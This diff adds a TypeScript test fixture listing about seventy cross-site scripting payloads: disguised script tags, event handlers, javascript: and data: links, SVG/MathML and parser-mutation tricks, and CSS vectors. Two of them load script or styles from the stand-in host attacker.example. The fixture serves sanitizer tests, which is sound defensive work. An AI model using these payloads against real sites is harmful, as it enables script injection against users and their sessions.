@@ -1,0 +1,87 @@
+/**
+ * Markup that tries to run script once it reaches a page: the filter-evasion tricks of the OWASP XSS
+ * cheat sheet and the mutation tricks reported against HTML cleaners (handlers, script-bearing
+ * addresses, parser confusion, SVG and MathML paths, frames and forms), and the same aimed at the
+ * elements the shop's pages may keep. Each payload calls alert, confirm or prompt, so a page that
+ * stubs those can tell whether any ran. Shared by the cleaning tests and the browser journey.
+ */
+export const ATTACK_FRAGMENTS: readonly string[] = [
+  // Plain and disguised script elements.
+  '<script>alert(1)</script>',
+  '<SCRIPT SRC=//attacker.example/x.js></SCRIPT>',
+  '<scr<script>ipt>alert(2)</scr</script>ipt>',
+  '<script/xss src="data:text/javascript,alert(3)"></script>',
+  '<<script>alert(4);//<</script>',
+  '<p>text<script type="module">alert(5)</script>after</p>',
+  // Event handlers on ordinary and odd elements.
+  '<img src=x onerror=alert(6)>',
+  '<IMG SRC=x OnErRoR="javascript:alert(7)">',
+  '<img src="x" onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#56;&#41;">',
+  '<img src=x:alert(alt) onerror=eval(src) alt=9>',
+  '<body onload=alert(10)>',
+  '<svg onload=alert(11)>',
+  '<details open ontoggle=alert(12)>',
+  '<input autofocus onfocus=alert(13)>',
+  '<select autofocus onfocus=alert(14)></select>',
+  '<video><source onerror="alert(15)"></video>',
+  '<audio src=x onerror=alert(16)>',
+  '<marquee onstart=alert(17)>scroll</marquee>',
+  '<div onmouseover="alert(18)" style="position:fixed;inset:0">cover</div>',
+  '<p onclick=alert(19)>tap me</p>',
+  '<a href="https://corkwell.example.in" onclick="alert(20)">link with a handler</a>',
+  '<img/src="x"/onerror=alert(21)>',
+  '<img src=`x` onerror=alert`22`>',
+  // Addresses that run script.
+  '<a href="javascript:alert(23)">javascript link</a>',
+  '<a href="JaVaScRiPt:alert(24)">mixed case</a>',
+  '<a href="java&#x09;script:alert(25)">tab in the scheme</a>',
+  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(26)">entities</a>',
+  '<a href=" &#14;  javascript:alert(27)">leading junk</a>',
+  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgyOCk8L3NjcmlwdD4=">data link</a>',
+  '<a href="vbscript:msgbox(29)">vbscript</a>',
+  '<form action="javascript:alert(30)"><button>send</button></form>',
+  '<button formaction="javascript:alert(31)">go</button>',
+  '<iframe src="javascript:alert(32)"></iframe>',
+  '<iframe srcdoc="&lt;script&gt;alert(33)&lt;/script&gt;"></iframe>',
+  '<object data="javascript:alert(34)"></object>',
+  '<embed src="data:text/html,<script>alert(35)</script>">',
+  '<meta http-equiv="refresh" content="0;url=javascript:alert(36)">',
+  '<base href="javascript:alert(37)//"><a href="x">relative</a>',
+  // SVG and MathML paths.
+  '<svg><script>alert(38)</script></svg>',
+  '<svg><a xlink:href="javascript:alert(39)"><text x="20" y="20">svg link</text></a></svg>',
+  '<svg><animate onbegin=alert(40) attributeName=x dur=1s>',
+  '<svg><set attributeName="onmouseover" to="alert(41)"/></svg>',
+  '<svg><foreignObject><img src=x onerror=alert(42)></foreignObject></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror=alert(43)>',
+  '<math><maction actiontype="statusline" xlink:href="javascript:alert(44)">math link</maction></math>',
+  // Parser confusion (mutation tricks).
+  '<noscript><p title="</noscript><img src=x onerror=alert(45)>">',
+  '<svg></p><style><a id="</style><img src=1 onerror=alert(46)>">',
+  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(47)>',
+  '<textarea></textarea><img src=x onerror=alert(48)>',
+  '<title><img src=x onerror=alert(49)></title>',
+  '<xmp><p title="</xmp><img src=x onerror=alert(50)>">',
+  '<template><img src=x onerror=alert(51)></template>',
+  '<!--><img src=x onerror=alert(52)>-->',
+  '<![CDATA[><img src=x onerror=alert(53)>]]>',
+  // Styles that run script in old engines or pull outside content.
+  '<style>@import "//attacker.example/x.css";</style><p>styled</p>',
+  '<div style="background:url(javascript:alert(54))">css url</div>',
+  '<div style="width: expression(alert(55))">css expression</div>',
+  '<link rel="stylesheet" href="javascript:alert(56)">',
+  '<img src=x onerror="setTimeout(\'alert(57)\')">',
+  '<a href="#" onfocus="prompt(58)" autofocus>focus</a>',
+  '<isindex type=image src=1 onerror=confirm(59)>',
+  // Aimed at what the pages keep: tables, lists, headings and links.
+  '<table background="javascript:alert(60)"><tr><td background="javascript:alert(61)">cell</td></tr></table>',
+  '<ul><li style="list-style-image:url(javascript:alert(62))">styled item</li></ul>',
+  '<h3 onmouseenter=alert(63) tabindex=0 onfocus=alert(64)>heading</h3>',
+  '<a href="java\u0000script:alert(65)">nul in the scheme</a>',
+  '<a href="jav&#x0A;ascript:alert(66)">newline in the scheme</a>',
+  '<a href="javascript&colon;alert(67)">named colon</a>',
+  '<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert(68)">padded entities</a>',
+  '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(69)">hex entities</a>',
+  '<a href="https://corkwell.example.in" style="position:fixed;inset:0" onpointerover="alert(70)">cover link</a>',
+  '<p><strong onanimationstart=alert(71) style="animation:x 1s">bold</strong></p>',
+];
